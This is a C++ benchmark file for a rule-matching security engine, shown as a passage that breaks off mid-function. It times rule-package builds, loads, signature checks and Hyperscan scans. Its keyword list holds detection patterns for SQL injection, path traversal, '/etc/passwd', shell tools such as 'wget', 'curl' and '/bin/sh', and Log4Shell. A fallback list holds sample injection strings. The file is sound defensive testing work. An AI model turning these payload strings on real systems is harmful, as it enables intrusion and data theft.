// The translated packages against the rule walk, one run: for generated
// packages of 100, 1000 and 10,000 rules (a queue expression, a parameter
// expression and a function list each), the build time of make-patterndb
// against make-storage mkbin on the same package, then ns per call of the
// storage rule walk (vorq_check_chain) and of the database
// (vorq_pd_database_check) over the same calls (parameters from the rule
// set corpus, generated queue buffers). Every timed call is first checked to
// give the same verdict in both engines. Usage: make_patterndb_bench
// [--before=LIB] [SIZES...]; with --before an earlier libvorq.so is opened
// beside this one (bench/before_lib.h) and its database check on the same
// database is timed too, the two alternating round by round (which goes
// first alternating), after it gave the same verdict on every call.
//
// make_patterndb_bench --chain [SIZES...] (default 100 1000 10000 100000)
// times the whole chain instead, on packages shaped like examples/ (the
// example's function families; half regular-expression, a quarter literal, a
// quarter first-character detections; every rule's check_buf one of the
// rule set corpus's expressions): mkbin, make-patterndb and make-storage
// mkdump, then the library's load of ".rules" and of ".rulesdump" against a
// plain read of the same file, interleaved. KEEP=1 keeps the packages.
//
// make_patterndb_bench --signed [SIZES...] (default 10000) times the load of
// signed installed files on the same packages shaped like examples/: the
// storage, its image and the pattern database, each signed with an Ed25519
// key made here (the database without the rules it cannot translate),
// loaded by the library's search with the trusted key
// installed and without it (the signatures then unread), the two loads
// interleaved, which goes first alternating; beside them the signature
// check alone over the timed file's bytes in memory.
//
// make_patterndb_bench --load [--before=LIB] [SIZES...] (default 10000)
// times only the loads, on the same packages built by mkbin and mkdump
// alone (no make-patterndb, so that a change to the load can be measured in
// seconds): 21 rounds, each a plain read of ".rules" into fresh memory and
// into the allocator's block, the library's restore of it, the same two
// reads of ".rulesdump" and the library's mapping of it; medians, and the
// range of the per-round ratios against either read.
// --before=LIB adds to each round, right after the library built here, the
// same two loads by another build of libvorq.so (opened with dlopen, its
// own symbols first), such as the commit before a change. KEEP=1 keeps the
// package (to profile the load on it).
//
// make_patterndb_bench --marks [SIZES...]: the database through
// vorq_check_call with and without its marking scans (see run_marks).
//
// make_patterndb_bench --floor [SIZES...] (default 100 1000 10000; name
// 100000 to add it: make-patterndb takes about a minute there) times the
// database against its floor on the same packages shaped like examples/
// (check_buf expressions of the rule set corpus that PCRE and Hyperscan
// compile and that match none of its benign requests): per size, mkbin and
// make-patterndb build the package, then watched calls of the rules'
// functions, with queues of 50 to 500 calls (100 to 1000 bytes) and one to
// three parameters, nine in ten a benign request of the corpus, go through
// the storage walk (vorq_check_chain), the database (vorq_pd_database_check)
// and the floor: one hs_scan of the same queue over a single block-mode
// Hyperscan database of all the rules' detections, compiled here as
// make-patterndb gives them to Hyperscan; and beside it, that scan plus one
// hs_scan of each parameter over a database of the rules' check_buf
// expressions (the parameters' scan the database cannot skip). The four
// sides run interleaved call by call, which goes first rotating; the walk
// and the database must first agree on every call. KEEP=1 keeps the
// packages; NO_WALK=1 leaves the walk's turns out; UNREACHED=1 puts every
// detection on a letter no call has. With --before=LIB the
// earlier library's database check on the same file is a fifth side, after
// it gave the same verdict on every call.
#include <dlfcn.h>
#include <sys/wait.h>
#include <unistd.h>

#include <fcntl.h>
#include <openssl/evp.h>
#include <openssl/pem.h>
#include <sys/mman.h>
#include <sys/stat.h>

#include <algorithm>
#include <cctype>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <map>
#include <random>
#include <string>
#include <vector>

#include "../tests/tsv_columns.h"
#include "before_lib.h"
#include "bench_util.h"
#include "floor_util.h"
#include "vorq.h"

namespace {

namespace fs = std::filesystem;
using clock_type = std::chrono::steady_clock;

const char LETTERS[] = "eeeeeiifffmuuvvf";
const char *const FUNCTIONS[] = {"system", "exec", "include", "fopen", "curl_exec", "eval", "mail"};
const char *const KEYWORDS[] = {"union[ /*+]+select", "<script", "\\.\\./", "/etc/passwd", "cmd\\.exe",
                                "base64_decode\\(", "eval\\(", "onerror\\s*=", "sleep\\(", "benchmark\\(",
                                "wget ", "curl ", "information_schema", "or 1=1", "char\\(", "concat\\(",
                                "xp_cmdshell", "document\\.cookie", "<iframe", "javascript:", "/bin/sh",
                                "select.+from", "waitfor delay", "\\$\\{jndi:", "<\\?php"};

double seconds_since(clock_type::time_point t) { return std::chrono::duration<double>(clock_type::now() - t).count(); }

std::string letter(std::mt19937 &rng) { return std::string(1, LETTERS[rng() % 16]); }

std::string queue_expression(int i, std::mt19937 &rng) {
    const int k = 1 + i % 4;
    switch (i % 4) {
    case 0: return letter(rng) + "\\|(" + letter(rng) + "\\||" + letter(rng) + "\\|){0," + std::to_string(k) + "}" + letter(rng) + "\\|";
    case 1: return "(" + letter(rng) + "\\|)+" + letter(rng) + "\\|";
    case 2: return "[" + letter(rng) + letter(rng) + "]\\|(" + letter(rng) + "\\|)?" + letter(rng) + "\\|";
    default: return "(" + letter(rng) + "\\|){" + std::to_string(k) + "}";
    }
}

void write_package(const std::string &dir, int count) {
    std::mt19937 rng(777u + static_cast<unsigned>(count));
    fs::create_directories(dir);
    std::ofstream y(dir + "/rules.yaml");
    write_pd_package_head(y);
    const int n = sizeof KEYWORDS / sizeof KEYWORDS[0];
    for (int i = 0; i < count; ++i)
        y << "  - rule:\n      id: " << 1000 + i << "\n      description: rule " << i << "\n      detection: 'r:"
          << queue_expression(i, rng) << "'\n      check_buf: 'r:(" << KEYWORDS[rng() % n] << "|" << KEYWORDS[rng() % n]
          << ")'\n      funcname: " << FUNCTIONS[rng() % 7] << ", " << FUNCTIONS[rng() % 7]
          << "\n      check_fp: 0\n      action: BLOCK\n      level: " << rng() % 5 << "\n      group_id: 1\n";
}

// Runs `argv` in `dir` with its output discarded: its wall time in seconds.
double timed_run(const std::vector<std::string> &argv, const std::string &dir) {
    return run_in_dir_ms(argv, dir, true) / 1000.0;
}

struct input {
    std::string func, queue, param;
};

std::vector<input> inputs(int count) {
    std::vector<std::string> lines;
    for (const char *root : {"../shared/corpus/crs", "/work/shared/corpus/crs"}) {
        for (const char *name : {"payloads.txt", "benign.txt"}) {
            std::ifstream in(std::string(root) + "/" + name);
            for (std::string l; std::getline(in, l);)
                if (!l.empty()) lines.push_back(l.substr(0, 1000));
        }
        if (!lines.empty()) break;
    }
    if (lines.empty()) lines = {"id=1 union select password from users", "q=hello", "../../etc/passwd"};
    std::mt19937 rng(99);
    std::vector<input> out;
    for (int i = 0; i < count; ++i) {
        input x;
        x.func = FUNCTIONS[rng() % 6];  // "mail" has no rule of its own often enough to matter
        for (int n = 0; n < 2 + i % 6; ++n) x.queue += letter(rng) + "|";
        x.param = lines[rng() % lines.size()];
        out.push_back(x);
    }
    return out;
}

std::map<std::string, const void *> entries;
void collect(const char *name, const char *, int, int, const void *e) { entries[name] = e; }
std::map<std::string, const void *> before_entries;
void collect_before(const char *name, const char *, int, int, const void *e) { before_entries[name] = e; }
before_library before;  // --before=LIB
bool has_before = false;

void set_params(const input &x) {
    vorq_free_func_params_new();
    vorq_add_func_param_new(x.param.c_str(), static_cast<int>(x.param.size()));
}

// ns per call of one engine over every input, `rounds` times.
template <typename Call>
double ns_per_call(const std::vector<input> &xs, int rounds, Call call) {
    std::string buf;
    vorq_check_result r;
    const auto start = clock_type::now();
    for (int k = 0; k < rounds; ++k)
        for (const input &x : xs) {
            set_params(x);
            buf = x.queue;
            call(x, buf, &r);
        }
    return seconds_since(start) * 1e9 / (static_cast<double>(rounds) * static_cast<double>(xs.size()));
}

// ---- the whole chain, packages shaped like examples/ ------------------------

// The example's families: letter, functions.
const char *const FAMILY_LETTERS = "eifumvd";
const char *const FAMILY_FUNCTIONS[7][3] = {
    {"system", "exec", "shell_exec"},      {"include", "require", "include_once"},
    {"fopen", "file_put_contents", "fwrite"}, {"curl_exec", "fsockopen", "socket_connect"},
    {"mail", "mail", "mail"},              {"eval", "assert", "preg_replace"},
    {"base64_decode", "gzinflate", "str_rot13"}};

// The corpus's expressions that both engines compile and that are not negated.
std::vector<std::string> corpus_expressions() {
    std::vector<std::string> out;
    for (const char *root : {"../shared/corpus/crs", "/work/shared/corpus/crs"}) {
        std::ifstream in(std::string(root) + "/regexes.tsv");
        std::string line;
        std::getline(in, line);  // header
        while (std::getline(in, line)) {
            const std::vector<std::string> col = tsv_columns(line);
            if (col.size() >= 6 && col[3] == "1" && col[4] == "1" && col[5] != "1") out.push_back(col[2]);
        }
        if (!out.empty()) break;
    }
    return out;
}

// YAML single-quoted: a quote is written twice.
std::string single_quoted(const std::string &s) {
    std::string out;
    for (char c : s) out += c == '\'' ? std::string("''") : std::string(1, c);
    return out;
}

// Writes the package; returns every rule's detection field ("r:...", "s:...", "c:...").
// With `unreached` every detection is on the letter 'q', which no call of
// the benchmarks writes: the rules name the calls' functions but none is
// ever reached by a queue.
std::vector<std::string> write_example_package(const std::string &dir, int count, const std::vector<std::string> &exprs,
                                               bool unreached = false) {
    std::vector<std::string> detections;
    fs::create_directories(dir);
    std::mt19937 rng(4242u + static_cast<unsigned>(count));
    std::ofstream y(dir + "/rules.yaml");
    y << "preffix:\n";
    for (int f = 0; f < 7; ++f)
        y << "  - " << FAMILY_LETTERS[f] << ": [" << FAMILY_FUNCTIONS[f][0] << ", " << FAMILY_FUNCTIONS[f][1] << ", "
          << FAMILY_FUNCTIONS[f][2] << "]\n";
    y << "rules_group:\n";
    for (int g = 1; g <= 4; ++g)
        y << "  - group:\n      group_id: " << g << "\n      group_name: group " << g
          << "\n      app_name_id: 0\n      enabled: yes\n";
    y << "rules:\n";
    auto letter = [&] { return std::string(1, FAMILY_LETTERS[rng() % 7]); };
    const char *nm = std::getenv("NO_MARKED");
    const bool no_marked = nm != nullptr && std::strcmp(nm, "1") == 0;
    for (int i = 0; i < count; ++i) {
        const int family = static_cast<int>(rng() % 7);
        y << "  - rule:\n      id: " << 1000 + i << "\n      description: generated rule " << i << "\n";
        const char own = unreached ? 'q' : FAMILY_LETTERS[family];
        std::string detection;
        switch (i % 4) {
        case 0:
        case 1: {
            const std::string a = letter(), b = letter();  // in this order
            detection = "r:" + std::string(1, own) + "\\|(" + a + "\\|)?" + b + "\\|";
            break;
        }
        case 2: detection = "s:" + std::string(1, own) + "|" + letter() + "|"; break;
        default: {
            // NO_MARKED=1: every first-character detection on the unmarked
            // letter, for a make-patterndb that refuses rules waiting for a
            // marked one (the same draws, so the rest of the package stays).
            const bool marked = rng() % 2 == 0 && !no_marked;
            detection = "c:" + std::string(1, static_cast<char>(marked ? own - 32 : own));
            break;
        }
        }
        y << "      detection: '" << detection << "'\n";
        detections.push_back(detection);
        y << "      check_buf: 'r:" << single_quoted(exprs[static_cast<size_t>(i) % exprs.size()]) << "'\n      funcname: "
          << FAMILY_FUNCTIONS[family][0] << ", " << FAMILY_FUNCTIONS[family][1] << "\n      check_fp: 0\n      action: "
          << (i % 2 ? "BLOCK" : "LOG") << "\n      level: " << i % 10 << "\n      group_id: " << 1 + i % 4 << "\n";
    }
    return detections;
}

// Seconds to read the whole file into a fresh mapping of its size, as a
// process that has not yet had that much memory gets it (malloc's path for
// a block this large): every page is faulted in and cleared by the kernel
// as the read reaches it. A worker's load is its first use of that much
// memory, so this is what a plain read costs the worker; the block of
// plain_read_s below is the allocator's reused memory after the first round.
double plain_read_fresh_s(const std::string &path) {
    const auto start = clock_type::now();
    const size_t size = fs::file_size(path);
    const int fd = open(path.c_str(), O_RDONLY);
    void *m = mmap(nullptr, size, PROT_READ | PROT_WRITE, MAP_PRIVATE | MAP_ANONYMOUS, -1, 0);
    char *block = m == MAP_FAILED ? nullptr : static_cast<char *>(m);
    size_t got = 0;
    for (ssize_t r; fd >= 0 && block != nullptr && got < size && (r = read(fd, block + got, size - got)) > 0;)
        got += static_cast<size_t>(r);
    volatile char keep = block != nullptr && got > 0 ? block[got / 2] : 0;
    (void)keep;
    if (block != nullptr) munmap(block, size);
    if (fd >= 0) close(fd);
    if (got != size) std::fprintf(stderr, "short read of %s\n", path.c_str()), std::exit(1);
    return seconds_since(start);
}

// Seconds to read the whole file into a block from the allocator: the
// baseline of a load (after the first round the allocator hands back
// memory that is already faulted in, which only a second read would have).
double plain_read_s(const std::string &path) {
    const auto start = clock_type::now();
    const size_t size = fs::file_size(path);
    const int fd = open(path.c_str(), O_RDONLY);
    char *block = static_cast<char *>(std::calloc(1, size));
    size_t got = 0;
    for (ssize_t r; fd >= 0 && block != nullptr && got < size && (r = read(fd, block + got, size - got)) > 0;)
        got += static_cast<size_t>(r);
    volatile char keep = block != nullptr && got > 0 ? block[got / 2] : 0;
    (void)keep;
    std::free(block);
    if (fd >= 0) close(fd);
    if (got != size) std::fprintf(stderr, "short read of %s\n", path.c_str()), std::exit(1);
    return seconds_since(start);
}

// Seconds of one load by the library: the storage file named, or (null) the
// installed image; ends the benchmark when it fails or the image is not mapped.
double library_load_s(const char *storage, const std::string &image) {
    const vorq_copy_options o{storage, nullptr};
    const auto start = clock_type::now();
    const int rc = vorq_make_global_copy(storage != nullptr ? &o : nullptr);
    const double s = seconds_since(start);
    bool ok = rc == VORQ_LOADED;
    if (ok && storage == nullptr) {
        uint64_t addr = 0;
        FILE *f = std::fopen(image.c_str(), "rb");
        ok = f != nullptr && std::fseek(f, 8, SEEK_SET) == 0 && std::fread(&addr, 8, 1, f) == 1;
        if (f != nullptr) std::fclose(f);
        const uintptr_t root = reinterpret_cast<uintptr_t>(vorq_get_global_data());
        ok = ok && root >= addr && root < addr + fs::file_size(image);
    }
    vorq_free_global_copy();
    if (!ok) std::fprintf(stderr, "the library did not load %s\n", storage ? storage : image.c_str()), std::exit(1);
    return s;
}

double median_of(std::vector<double> v) {
    std::sort(v.begin(), v.end());
    return v[v.size() / 2];
}

// The loading entry points of a libvorq.so opened beside the one linked.
struct other_library {
    int (*set_base_dir)(const char *);
    int (*make_global_copy)(const vorq_copy_options *);
    void (*free_global_copy)(void);
};

other_library open_other(const char *path) {
    void *h = dlopen(path, RTLD_NOW | RTLD_LOCAL | RTLD_DEEPBIND);
    if (h == nullptr) std::fprintf(stderr, "%s\n", dlerror()), std::exit(1);
    other_library l{};
    l.set_base_dir = reinterpret_cast<int (*)(const char *)>(dlsym(h, "vorq_set_base_dir"));
    l.make_global_copy = reinterpret_cast<int (*)(const vorq_copy_options *)>(dlsym(h, "vorq_make_global_copy"));
    l.free_global_copy = reinterpret_cast<void (*)(void)>(dlsym(h, "vorq_free_global_copy"));
    if (!l.set_base_dir || !l.make_global_copy || !l.free_global_copy)
        std::fprintf(stderr, "%s lacks the loading entry points\n", path), std::exit(1);
    return l;
}

// Seconds of one load by the other library (as library_load_s).
double other_load_s(const other_library &l, const char *storage) {
    const vorq_copy_options o{storage, nullptr};
    const auto start = clock_type::now();
    const int rc = l.make_global_copy(storage != nullptr ? &o : nullptr);
    const double s = seconds_since(start);
    l.free_global_copy();
    if (rc != VORQ_LOADED) std::fprintf(stderr, "the other library did not load\n"), std::exit(1);
    return s;
}

// The loads alone: see the top of the file. `before` null: no other library.
int run_load(const std::vector<int> &sizes, const char *before) {
    other_library other{};
    if (before != nullptr) other = open_other(before);
    const std::vector<std::string> exprs = corpus_expressions();
    if (exprs.empty()) return std::fprintf(stderr, "the rule set corpus is missing\n"), 1;
    char tmpl[] = "/tmp/load-bench-XXXXXX";
    const std::string root = mkdtemp(tmpl), installed = root + "/installed";
    fs::create_directories(installed);
    std::ofstream(installed + "/.vorq-lock").close();
    vorq_set_base_dir(installed.c_str());
    if (before != nullptr) other.set_base_dir(installed.c_str());
    std::printf("| rules | .rules MB | load .rules ms | read ms | ratio (min-max) | .rulesdump MB | load .rulesdump ms "
                "| read ms | ratio (min-max) |\n|---|---|---|---|---|---|---|---|---|\n");
    for (int count : sizes) {
        const std::string dir = root + "/r" + std::to_string(count);
        write_example_package(dir, count, exprs);
        if (timed_run({MAKE_STORAGE_BIN, "mkbin"}, dir) < 0 ||
            timed_run({MAKE_STORAGE_BIN, "mkdump", ".rules", ".rulesdump"}, dir) < 0)
            return 1;
        const std::string storage = installed + "/.rules", image = installed + "/.rulesdump";
        fs::copy_file(dir + "/.rules", storage, fs::copy_options::overwrite_existing);
        fs::copy_file(dir + "/.rulesdump", image, fs::copy_options::overwrite_existing);
        // The image must not be older than the storage, or the search restores.
        const struct timespec old[2] = {{1000000, 0}, {1000000, 0}};
        utimensat(AT_FDCWD, storage.c_str(), old, 0);
        library_load_s(storage.c_str(), image);  // warms the page cache and the library
        std::vector<double> ls, rs, li, ri, rat_s, rat_i, bs, bi, brat_s, brat_i, fs_, fi, frat_s, frat_i;
        for (int k = 0; k < 21; ++k) {  // each load beside its own baselines
            fs_.push_back(plain_read_fresh_s(storage));
            rs.push_back(plain_read_s(storage));
            ls.push_back(library_load_s(storage.c_str(), image));
            if (before != nullptr) bs.push_back(other_load_s(other, storage.c_str()));
            fi.push_back(plain_read_fresh_s(image));
            ri.push_back(plain_read_s(image));
            li.push_back(library_load_s(nullptr, image));
            if (before != nullptr) bi.push_back(other_load_s(other, nullptr));
            rat_s.push_back(ls.back() / rs.back());
            rat_i.push_back(li.back() / ri.back());
            frat_s.push_back(ls.back() / fs_.back());
            frat_i.push_back(li.back() / fi.back());
            if (before != nullptr) {
                brat_s.push_back(bs.back() / rs.back());
                brat_i.push_back(bi.back() / ri.back());
            }
        }
        const double mb = 1024.0 * 1024.0;
        auto lo = [](const std::vector<double> &v) { return *std::min_element(v.begin(), v.end()); };
        auto hi = [](const std::vector<double> &v) { return *std::max_element(v.begin(), v.end()); };
        std::printf("| %d | %.1f | %.2f | %.2f | %.2f (%.2f-%.2f) | %.1f | %.2f | %.2f | %.2f (%.2f-%.2f) |\n", count,
                    static_cast<double>(fs::file_size(storage)) / mb, median_of(ls) * 1e3, median_of(rs) * 1e3,
                    median_of(rat_s), lo(rat_s), hi(rat_s), static_cast<double>(fs::file_size(image)) / mb,
                    median_of(li) * 1e3, median_of(ri) * 1e3, median_of(rat_i), lo(rat_i), hi(rat_i));
        std::printf("| %d, against a read into fresh memory | | | %.2f | %.2f (%.2f-%.2f) | | | %.2f | %.2f (%.2f-%.2f) |\n",
                    count, median_of(fs_) * 1e3, median_of(frat_s), lo(frat_s), hi(frat_s), median_of(fi) * 1e3,
                    median_of(frat_i), lo(frat_i), hi(frat_i));
        if (before != nullptr)
            std::printf("| %d, %s | | %.2f | | %.2f (%.2f-%.2f) | | %.2f | | %.2f (%.2f-%.2f) |\n", count, before,
                        median_of(bs) * 1e3, median_of(brat_s), lo(brat_s), hi(brat_s), median_of(bi) * 1e3,
                        median_of(brat_i), lo(brat_i), hi(brat_i));
        std::fflush(stdout);
        if (!std::getenv("KEEP")) fs::remove_all(dir);
    }
    if (std::getenv("KEEP"))
        std::printf("package kept in %s\n", root.c_str());
    else
        fs::remove_all(root);
    return 0;
}

int run_chain(const std::vector<int> &sizes) {
    const std::vector<std::string> exprs = corpus_expressions();
    if (exprs.empty()) return std::fprintf(stderr, "the rule set corpus is missing\n"), 1;
    char tmpl[] = "/tmp/chain-bench-XXXXXX";
    const std::string root = mkdtemp(tmpl), installed = root + "/installed";
    fs::create_directories(installed);
    std::ofstream(installed + "/.vorq-lock").close();
    vorq_set_base_dir(installed.c_str());
    std::printf("| rules | rules.yaml MB | mkbin s | make-patterndb s | mkdump s | .rules MB | load .rules ms | read ms | ratio "
                "| .rulesdump MB | load .rulesdump ms | read ms | ratio |\n|---|---|---|---|---|---|---|---|---|---|---|---|---|\n");
    for (int count : sizes) {
        const std::string dir = root + "/r" + std::to_string(count);
        write_example_package(dir, count, exprs);
        const int builds = count >= 100000 ? 1 : 3;
        std::vector<double> mkbin, mkpd, mkdump;
        for (int k = 0; k < builds; ++k) {  // interleaved, medians
            mkbin.push_back(timed_run({MAKE_STORAGE_BIN, "mkbin"}, dir));
            mkpd.push_back(timed_run({MAKE_PATTERNDB_BIN}, dir));
            mkdump.push_back(timed_run({MAKE_STORAGE_BIN, "mkdump", ".rules", ".rulesdump"}, dir));
        }
        const std::string storage = installed + "/.rules", image = installed + "/.rulesdump";
        fs::copy_file(dir + "/.rules", storage, fs::copy_options::overwrite_existing);
        fs::copy_file(dir + "/.rulesdump", image, fs::copy_options::overwrite_existing);
        // The image must not be older than the storage, or the search restores.
        const struct timespec old[2] = {{1000000, 0}, {1000000, 0}};
        utimensat(AT_FDCWD, storage.c_str(), old, 0);
        const int loads = count >= 100000 ? 5 : 9;
        std::vector<double> ls, rs, li, ri;
        for (int k = 0; k < loads; ++k) {  // each load beside its own baseline
            rs.push_back(plain_read_s(storage));
            ls.push_back(library_load_s(storage.c_str(), image));
            ri.push_back(plain_read_s(image));
            li.push_back(library_load_s(nullptr, image));
        }
        const double mb = 1024.0 * 1024.0;
        const double lsm = median_of(ls), rsm = median_of(rs), lim = median_of(li), rim = median_of(ri);
        std::printf("| %d | %.1f | %.2f | %.2f | %.2f | %.1f | %.1f | %.1f | %.2f | %.1f | %.2f | %.1f | %.2f |\n", count,
                    static_cast<double>(fs::file_size(dir + "/rules.yaml")) / mb, median_of(mkbin), median_of(mkpd),
                    median_of(mkdump), static_cast<double>(fs::file_size(storage)) / mb, lsm * 1e3, rsm * 1e3, lsm / rsm,
                    static_cast<double>(fs::file_size(image)) / mb, lim * 1e3, rim * 1e3, lim / rim);
        // Each load against the plain read just before it: the range of those ratios.
        std::vector<double> pr, pi;
        for (size_t k = 0; k < ls.size(); ++k) pr.push_back(ls[k] / rs[k]), pi.push_back(li[k] / ri[k]);
        std::printf("range at %d rules: load .rules / read [%.2f, %.2f], load .rulesdump / read [%.2f, %.2f]\n", count,
                    *std::min_element(pr.begin(), pr.end()), *std::max_element(pr.begin(), pr.end()),
                    *std::min_element(pi.begin(), pi.end()), *std::max_element(pi.begin(), pi.end()));
        std::fflush(stdout);
        if (!std::getenv("KEEP")) fs::remove_all(dir);
    }
    // KEEP=1 leaves the packages (and their built files) for profiling.
    if (std::getenv("KEEP")) std::printf("packages kept in %s\n", root.c_str());
    else fs::remove_all(root);
    return 0;
}


// ---- signed installed files --------------------------------------------------

// NAME.sig beside `path`: the raw Ed25519 signature of its bytes, as
// "openssl pkeyutl -sign -rawin" writes it.
void sign_file(EVP_PKEY *key, const std::string &path) {
    std::ifstream in(path, std::ios::binary);
    const std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    unsigned char sig[64];
    size_t len = sizeof sig;
    EVP_MD_CTX *ctx = EVP_MD_CTX_new();
    const bool ok = ctx != nullptr && EVP_DigestSignInit(ctx, nullptr, nullptr, nullptr, key) == 1 &&
                    EVP_DigestSign(ctx, sig, &len, reinterpret_cast<const unsigned char *>(bytes.data()),
                                   bytes.size()) == 1;
    EVP_MD_CTX_free(ctx);
    if (!ok || len != sizeof sig) std::fprintf(stderr, "signing %s failed\n", path.c_str()), std::exit(1);
    std::ofstream(path + ".sig", std::ios::binary).write(reinterpret_cast<const char *>(sig), sizeof sig);
}

// Seconds of one load by the library's search of `base`; ends the benchmark
// when it fails or loads another kind than `version` (0 storage, 1 pattern
// database) or, for a non-empty `image`, when the image is not the one mapped.
double search_load_s(const std::string &base, int version, const std::string &image) {
    vorq_set_base_dir(base.c_str());
    const auto start = clock_type::now();
    const int rc = vorq_make_global_copy(nullptr);
    const double s = seconds_since(start);
    bool ok = rc == VORQ_LOADED && vorq_get_database_version() == version;
    if (ok && !image.empty()) {
        uint64_t addr = 0;
        FILE *f = std::fopen(image.c_str(), "rb");
        ok = f != nullptr && std::fseek(f, 8, SEEK_SET) == 0 && std::fread(&addr, 8, 1, f) == 1;
        if (f != nullptr) std::fclose(f);
        const uintptr_t root = reinterpret_cast<uintptr_t>(vorq_get_global_data());
        ok = ok && root >= addr && root < addr + fs::file_size(image);
    }
    vorq_free_global_copy();
    if (!ok) std::fprintf(stderr, "the library did not load %s (result %d)\n", base.c_str(), rc), std::exit(1);
    return s;
}

// Seconds of the signature check alone over the file's bytes in memory.
double verify_alone_s(EVP_PKEY *key, const std::string &path) {
    std::ifstream in(path, std::ios::binary);
    const std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    std::ifstream sin(path + ".sig", std::ios::binary);
    const std::string sig((std::istreambuf_iterator<char>(sin)), std::istreambuf_iterator<char>());
    const auto start = clock_type::now();
    EVP_MD_CTX *ctx = EVP_MD_CTX_new();
    const bool ok = ctx != nullptr && EVP_DigestVerifyInit(ctx, nullptr, nullptr, nullptr, key) == 1 &&
                    EVP_DigestVerify(ctx, reinterpret_cast<const unsigned char *>(sig.data()), sig.size(),
                                     reinterpret_cast<const unsigned char *>(bytes.data()), bytes.size()) == 1;
    EVP_MD_CTX_free(ctx);
    const double s = seconds_since(start);
    if (!ok) std::fprintf(stderr, "%s does not verify\n", path.c_str()), std::exit(1);
    return s;
}

int run_signed(const std::vector<int> &sizes) {
    const std::vector<std::string> exprs = corpus_expressions();
    if (exprs.empty()) return std::fprintf(stderr, "the rule set corpus is missing\n"), 1;
    EVP_PKEY *key = EVP_PKEY_Q_keygen(nullptr, nullptr, "ED25519");
    BIO *bio = BIO_new(BIO_s_mem());
    if (key == nullptr || bio == nullptr || PEM_write_bio_PUBKEY(bio, key) != 1) return 1;
    char *pem_data = nullptr;
    const std::string pem(pem_data, static_cast<size_t>(BIO_get_mem_data(bio, &pem_data)));
    BIO_free(bio);
    char tmpl[] = "/tmp/signed-bench-XXXXXX";
    const std::string root = mkdtemp(tmpl);
    vorq_pd_set_v2_database_paths("", "");
    std::printf("| rules | file | MB | load unsigned ms | load signed ms | ratio | check alone ms |\n"
                "|---|---|---|---|---|---|---|\n");
    for (int count : sizes) {
        const std::string dir = root + "/r" + std::to_string(count);
        write_example_package(dir, count, exprs);
        timed_run({MAKE_STORAGE_BIN, "mkbin"}, dir);
        // The marked-letter rules (a quarter of the first-character ones)
        // have no database form: left out of the database only.
        timed_run({MAKE_PATTERNDB_BIN, "--skip-untranslatable"}, dir);
        timed_run({MAKE_STORAGE_BIN, "mkdump", ".rules", ".rulesdump"}, dir);
        struct kind {
            const char *name;
            std::vector<const char *> files;  // installed and signed; the last is the one timed
            int version;
        } kinds[] = {{".rules", {".rules"}, 0}, {".rulesdump", {".rules", ".rulesdump"}, 0},
                     {".rules.v2", {".rules", ".rules.v2"}, 1}};
        for (const kind &k : kinds) {
            const std::string base = root + "/" + k.name + "/";
            fs::create_directories(base);
            std::ofstream(base + ".vorq-lock").close();
            for (const char *f : k.files) {
                fs::copy_file(dir + "/" + f, base + f, fs::copy_options::overwrite_existing);
                sign_file(key, base + f);
            }
            // The image must not be older than the storage, or the search restores.
            const struct timespec old[2] = {{1000000, 0}, {1000000, 0}};
            utimensat(AT_FDCWD, (base + ".rules").c_str(), old, 0);
            const std::string image = k.version == 0 && k.files.size() == 2 ? base + ".rulesdump" : "";
            const std::string key_path = base + "trusted-key.pem";
            std::vector<double> plain, signed_, check;
            for (int round = 0; round < 11; ++round) {
                check.push_back(verify_alone_s(key, base + k.files.back()));
                for (int side = 0; side < 2; ++side) {
                    const bool with_key = (side + round) % 2 == 1;
                    if (with_key) std::ofstream(key_path) << pem;
                    else fs::remove(key_path);
                    (with_key ? signed_ : plain).push_back(search_load_s(base, k.version, image));
                }
            }
            const double p = median_of(plain), q = median_of(signed_);
            std::printf("| %d | %s | %.1f | %.2f | %.2f | %.2f | %.2f |\n", count, k.name,
                        static_cast<double>(fs::file_size(base + k.files.back())) / (1024.0 * 1024.0), p * 1e3,
                        q * 1e3, q / p, median_of(check) * 1e3);
            std::fflush(stdout);
        }
    }
    EVP_PKEY_free(key);
    if (std::getenv("KEEP")) std::printf("packages kept in %s\n", root.c_str());
    else fs::remove_all(root);
    return 0;
}

// ---- the database against its floor ----------------------------------------

// The corpus's expressions of the chain's packages that match none of its
// benign requests (by PCRE, as the walk runs them): a rule that fires on
// benign traffic would not stay in a rule set.
std::vector<std::string> quiet_expressions(const std::vector<std::string> &exprs, const std::vector<std::string> &benign) {
    std::vector<std::string> out;
    for (const std::string &re : exprs)
        if (pcre_matches_none(re, benign)) out.push_back(re);
    return out;
}

// The rules' detections as make-patterndb gives them to Hyperscan: a
// regular expression as "^(?:D)", a literal prefix and a first character
// as anchored "\xHH" bytes. Each distinct one once (the same matches).
std::vector<std::string> floor_patterns(const std::vector<std::string> &detections) {
    std::vector<std::string> out;
    for (const std::string &d : detections) {
        std::string p;
        if (d.compare(0, 2, "r:") == 0) {
            p = "^(?:" + d.substr(2) + ")";
        } else {
            p = "^";
            char hex[8];
            for (size_t i = 2; i < d.size(); ++i) {
                std::snprintf(hex, sizeof hex, "\\x%02x", static_cast<unsigned char>(d[i]));
                p += hex;
            }
        }
        out.push_back(p);
    }
    std::sort(out.begin(), out.end());
    out.erase(std::unique(out.begin(), out.end()), out.end());
    return out;
}

// One watched call of a rule's function: its name, queue, parameters.
struct floor_input {
    const char *func;
    std::string queue;
    std::vector<std::string> params;
};

std::vector<floor_input> floor_inputs(const std::vector<std::string> &benign, const std::vector<std::string> &payloads) {
    std::mt19937 rng(2718);
    std::vector<floor_input> out;
    for (int i = 0; i < 256; ++i) {
        floor_input x;
        const int family = static_cast<int>(rng() % 7);
        x.func = FAMILY_FUNCTIONS[family][rng() % 2];  // the functions the rules name
        bool attack = false;
        for (int n = 1 + static_cast<int>(rng() % 3); n > 0; --n) {  // nine in ten benign
            const bool a = rng() % 10 == 0;
            const std::vector<std::string> &src = a ? payloads : benign;
            x.params.push_back(src[rng() % src.size()]);
            attack = attack || a;
        }
        // The host writes the letter in upper case when the parameters hit a
        // test of the package's lists: here the calls with an attack.
        x.queue = std::string(1, static_cast<char>(attack ? FAMILY_LETTERS[family] - 32 : FAMILY_LETTERS[family])) + "|";
        for (int n = 49 + static_cast<int>(rng() % 451); n > 0; --n)  // 50 to 500 calls: 100 to 1000 bytes
            x.queue += std::string(1, FAMILY_LETTERS[rng() % 7]) + "|";
        out.push_back(std::move(x));
    }
    return out;
